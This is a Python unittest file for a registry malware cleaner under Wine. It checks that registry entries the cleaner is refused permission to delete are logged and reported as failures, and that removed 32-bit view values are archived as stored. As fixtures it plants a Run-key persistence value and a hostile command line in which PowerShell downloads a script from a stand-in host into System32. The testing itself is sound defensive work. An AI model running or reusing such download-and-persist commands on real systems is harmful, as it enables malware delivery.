"""A change is recorded only once it happened. A value and a key that the run
cannot change (owned by SYSTEM, administrators may only read: Wine grants no
take-over of a key it does not own) are found, the cleaning tries them and
fails: the log has no "Deleted" record for them but has their ERROR records,
the report marks them failed, the run exits 10, and both are still there.
A string removed from the 32-bit view is archived as the value stored it,
not as the view translates its system directory.
Wine keeps key security in memory only: one persistent wineserver runs from
planting to the last check."""
import os
import sys
import unittest

sys.path.insert(0, os.path.dirname(__file__))
import reglib  # noqa: E402
import reportlib  # noqa: E402
import scanslib as s  # noqa: E402
import winelib  # noqa: E402

SID = reglib.DEFAULT_USER_SID
SYSTEM_OWNED = "O:SYD:P(A;;KA;;;SY)(A;;KR;;;BA)"
RUN = reglib.machine(s.RUN)
USER_CLASS = reglib.user(SID, "Software\\Classes\\CLSID\\" + s.HIJACKED)
USER_CLASS_NATIVE = "\\Registry\\User\\%s\\SOFTWARE\\Classes\\CLSID\\%s" % (SID, s.HIJACKED)


class RefusedChanges(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        cls.prefix = winelib.Prefix.clone("change-path")
        try:
            plan = reglib.Plan()
            plan.value(RUN, "Sync", reglib.REG_SZ, s.POWERSHELL_DOWNLOAD, view=64)
            plan.value(USER_CLASS, "", reglib.REG_SZ, "Drv")
            plan.sddl(RUN, SYSTEM_OWNED, view=64)
            plan.sddl(USER_CLASS, SYSTEM_OWNED)
            reglib.plant(cls.prefix, plan)
            cwd = os.path.join(cls.prefix.path, "runs", "clean")
            os.makedirs(cwd)
            cls.cleaning = cls.prefix.run_program([], cwd=cwd)
            cls.run_after, cls.class_after = reglib.snapshots(cls.prefix, [(RUN, 64), (USER_CLASS, None)])
        except BaseException:
            cls.prefix.close()
            raise

    @classmethod
    def tearDownClass(cls):
        cls.prefix.close()

    def test_refused_changes_are_failures_not_removals(self):
        r = self.cleaning
        self.assertEqual(r.code, 10, r.output)
        records = [b for _, b in winelib.log_records(r.log_text())]
        cases = [
            ("value", "Deleted infected value [Sync] = '%s'" % s.POWERSHELL_DOWNLOAD,
             "ERROR: Failed to change value [\\Registry\\Machine\\%s\\Sync] (status 0xC0000022)" % s.RUN.upper()),
            ("key", "Deleted classid [", "ERROR: Failed to delete key ["),
        ]
        for what, claim, error in cases:
            with self.subTest(what=what):
                self.assertFalse([b for b in records if claim in b], records)
                self.assertTrue([b for b in records if b.upper().startswith(error.upper())], records)
        # Both are still there, as planted.
        self.assertIn("Sync", self.run_after[""].values)
        self.assertEqual(self.run_after[""].sddl, SYSTEM_OWNED)
        self.assertIn("", self.class_after)

    def test_report_marks_them_failed(self):
        report = reportlib.report_of(self.cleaning)
        self.assertEqual(report["result"], "failed")
        self.assertEqual(report["exit_code"], 10)
        removals = [item for item in report["findings"] if item["action"] != "found"]
        sync = [item for item in removals if (item["value_name"] or {}).get("text") == "Sync"]
        cls = [item for item in removals if (item["key"] or "").upper() == USER_CLASS_NATIVE.upper()]
        self.assertTrue(sync and cls, removals)
        self.assertFalse([item for item in sync + cls if item["succeeded"]], removals)
        self.assertGreaterEqual(report["counts"]["failed"], 2)


class ArchivedAsStored(unittest.TestCase):
    # The 32-bit view shows System32 as SysWOW64 on a 64-bit system; the
    # archive must hold what was removed.
    STORED = ("cmd.exe /c powershell -c (New-Object Net.WebClient).DownloadFile('http://x.example/a.js',"
              "'C:\\Windows\\System32\\a.js')")

    def test_the_archive_holds_the_stored_text(self):
        prefix = winelib.Prefix.clone("archived-as-stored")
        self.addCleanup(prefix.close)
        reglib.plant(prefix, reglib.Plan().value(RUN, "Wow", reglib.REG_SZ, self.STORED, view=32))
        cwd = os.path.join(prefix.path, "runs", "clean")
        os.makedirs(cwd)
        r = prefix.run_program([], cwd=cwd)
        self.assertEqual(r.code, 5, r.output)
        records = [b for _, b in winelib.log_records(r.log_text())]
        # The run saw the translated text ...
        self.assertTrue([b for b in records if b.startswith("INFO: Deleted infected value [Wow]") and "syswow64" in b.lower()],
                        records)
        # ... and archived the stored one, under the name its content gives.
        entries = s.archive_entries(r.archive_path())
        self.assertIn((s.expected_entry_name("autorun_js", self.STORED), self.STORED), entries)
        self.assertFalse([text for _, text in entries if "syswow64" in text.lower()], entries)


if __name__ == "__main__":
    unittest.main()
